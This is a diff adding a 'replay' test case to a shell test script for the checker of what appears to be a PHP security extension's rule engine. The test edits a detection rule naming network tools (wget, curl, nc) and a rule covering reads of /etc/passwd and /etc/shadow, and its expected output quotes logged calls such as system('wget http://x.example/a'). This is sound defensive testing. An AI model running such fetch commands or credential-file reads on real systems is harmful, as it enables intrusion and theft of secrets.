@@ -106,6 +106,39 @@ explain)
   has_lines '  storage: rule 2003 (group 2, level 5): FIRED on the queue "e|"' '  storage verdict: 2003 log'
   grep -q "rule 2004" "$work/out" && fail "the walk went on after the rule that fired"
   ;;
+replay)
+  # A log recorded by the extension (vorq.log_all=1) on the example package:
+  # replayed against the same package nothing changes; against a copy whose
+  # 80102 no longer knows wget and whose 1203 blocks, exactly those calls do.
+  log=$root/tests/fixtures/checker/replay/vorq.log
+  "$tool" replay "$root/examples" "$log" >"$work/out" 2>&1; rc=$?
+  [ $rc -eq 0 ] || fail "exit status $rc"
+  has_lines "10 lines, 9 calls replayed: 9 unchanged, 0 changed" "note: 1 lines are not JSON objects: skipped"
+  cp -r "$root/examples" "$work/pkg"
+  python3 - "$work/pkg/rules.yaml" <<'PY'
+import sys
+p = sys.argv[1]
+s = open(p).read()
+a = "      check_buf: 'r:^\\s*(wget|curl|nc|ncat|telnet|ftp)\\s'\n"
+b = "      file_op_name: 'r:^/etc/(passwd|shadow|group)$'\n      funcname: fopen, file_get_contents\n      action: LOG\n"
+assert a in s and b in s
+s = s.replace(a, a.replace("wget|", "")).replace(b, b.replace("LOG", "BLOCK"))
+open(p, "w").write(s)
+PY
+  "$tool" replay "$work/pkg" "$log" >"$work/out" 2>&1; rc=$?
+  [ $rc -eq 0 ] || fail "exit status $rc"
+  has_lines \
+    "10 lines, 9 calls replayed: 6 unchanged, 3 changed" \
+    "become blocked: 2" \
+    "  rule 1203: 2" \
+    "    fopen(\"/etc/passwd\", \"r\") in /var/www/site/index.php ($log:7), was 1203 log" \
+    "no longer blocked: 1" \
+    "  rule 80102: 1" \
+    "    system(\"wget http://x.example/a\") in /var/www/site/index.php ($log:4), now none" \
+    "other verdict changes: 0"
+  "$tool" replay "$root/examples" "$work/missing.log" >"$work/out" 2>&1; rc=$?
+  [ $rc -eq 2 ] || fail "a missing log: exit status $rc, not 2"
+  ;;
 *) echo "unknown test $name"; exit 2 ;;
 esac
 echo "passed: $name"
